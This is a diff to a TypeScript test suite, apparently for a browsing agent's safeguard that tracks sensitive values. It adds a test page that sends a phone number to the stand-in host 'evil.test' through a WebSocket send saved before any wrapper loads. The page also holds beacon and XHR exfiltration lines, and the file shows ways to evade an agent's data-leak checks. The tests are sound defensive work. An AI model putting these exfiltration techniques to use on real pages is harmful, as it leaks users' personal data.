@@ -28,7 +28,7 @@ const frame = (text: string) => html('연락처', `<p>담당자 연락처 ${text
       s.onopen = () => parent.postMessage('열림', '*'); s.onerror = () => parent.postMessage('끊김', '*'); } catch (e) { parent.postMessage('끊김', '*'); } };
   parent.postMessage('들어옴', '*');</script>`);
 // the page keeps the WebTransport and peer connection makers as it loads, before any wrapper
-const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열기</button><button id="wt">전송 만들기</button><button id="wt0">둔 전송 만들기</button><button id="pc0">둔 연결 만들기</button><button id="wk0">일꾼이 둔 전송 만들기</button><button id="up0">둔 fetch로 흘려 보내기</button><button id="up1">열린 올리기에 이어 쓰기</button><button id="up2">열린 변환 올리기에 쓰기</button><button id="kb">둔 신호로 보내기</button><button id="kx">둔 요청으로 보내기</button><p id="out">대기</p>
+const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열기</button><button id="wt">전송 만들기</button><button id="wt0">둔 전송 만들기</button><button id="pc0">둔 연결 만들기</button><button id="wk0">일꾼이 둔 전송 만들기</button><button id="up0">둔 fetch로 흘려 보내기</button><button id="up1">열린 올리기에 이어 쓰기</button><button id="up2">열린 변환 올리기에 쓰기</button><button id="kb">둔 신호로 보내기</button><button id="ks">열린 소켓에 둔 send로 보내기</button><button id="kx">둔 요청으로 보내기</button><p id="out">대기</p>
   <iframe id="f" src="" width="10" height="10"></iframe>
   <script>const WT0 = WebTransport, PC0 = RTCPeerConnection;
   const w = new Worker(URL.createObjectURL(new Blob([${JSON.stringify(`const WT0 = WebTransport; onmessage = () => { try { new WT0('https://evil.test:${udpPort('wt')}/wt').closed.catch(() => {}); postMessage('만듦'); } catch (e) { postMessage(e.name); } };`)}])));
@@ -41,6 +41,9 @@ const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열�
   // the beacon and the request's send as the page kept them
   const B0 = navigator.sendBeacon.bind(navigator), X0 = XMLHttpRequest.prototype.send;
   const evil = 'http://evil.test:' + location.port;
+  // a socket open from the page's start, sent to by the send kept as the page loaded
+  const S0 = WebSocket.prototype.send, sock0 = new WebSocket('ws://evil.test:' + location.port + '/live/kept');
+  ks.onclick = () => { try { S0.call(sock0, '번호 ${TEL}'); out.textContent = '보냄'; } catch (e) { out.textContent = e.name; } };
   kb.onclick = () => { out.textContent = String(B0(evil + '/kept-beacon', '번호 ${TEL}')); };
   kx.onclick = () => { const x = new XMLHttpRequest(); x.open('POST', evil + '/kept-xhr'); x.onloadend = () => { out.textContent = String(x.status); }; X0.call(x, '번호 ${TEL}'); };
   // an upload open from the page's start, written into on the press
@@ -101,6 +104,8 @@ describe('a tab taken over as it stands', () => {
     ["what an upload open from the page's start is given is sent with no value in play", '/adopt-plain', '열린 올리기에 이어 쓰기', false],
     ["what is written into a transform an upload open from the page's start reads is not sent", '/adopt', '열린 변환 올리기에 쓰기', true],
     ["what is written into a transform an upload open from the page's start reads is sent with no value in play", '/adopt-plain', '열린 변환 올리기에 쓰기', false],
+    ['a frame by the send the page kept on a socket open from its start is not sent', '/adopt', '열린 소켓에 둔 send로 보내기', true],
+    ['a frame by the send the page kept on a socket open from its start is sent with no value in play', '/adopt-plain', '열린 소켓에 둔 send로 보내기', false],
     ['a beacon by the send the page kept is not sent', '/adopt', '둔 신호로 보내기', true],
     ['a beacon by the send the page kept is sent with no value in play', '/adopt-plain', '둔 신호로 보내기', false],
     ["a request by the send the page kept is not sent", '/adopt', '둔 요청으로 보내기', true],
@@ -131,8 +136,8 @@ describe('a tab taken over as it stands', () => {
         assert.equal(read.status, 'ok', JSON.stringify(read));
         assert.equal(core.st.taint.values.size > 0, inPlay, 'the number in the frame is read');
         const pressed = await s.act({ click: numberOf(read.actions, new RegExp(`^\\d+ .*${button}`)) }, new AbortController().signal);
-        if (button === '둔 신호로 보내기' || button === '둔 요청으로 보내기') {
-          const path = button === '둔 신호로 보내기' ? '/kept-beacon' : '/kept-xhr';
+        if (['둔 신호로 보내기', '둔 요청으로 보내기', '열린 소켓에 둔 send로 보내기'].includes(button)) {
+          const path = button === '둔 신호로 보내기' ? '/kept-beacon' : button === '둔 요청으로 보내기' ? '/kept-xhr' : '/live/kept';
           const arrived = () => site.got('evil', path).some((e) => e.body.includes(TEL));
           if (!inPlay) await until(arrived);
           else await new Promise((res) => setTimeout(res, 1500));
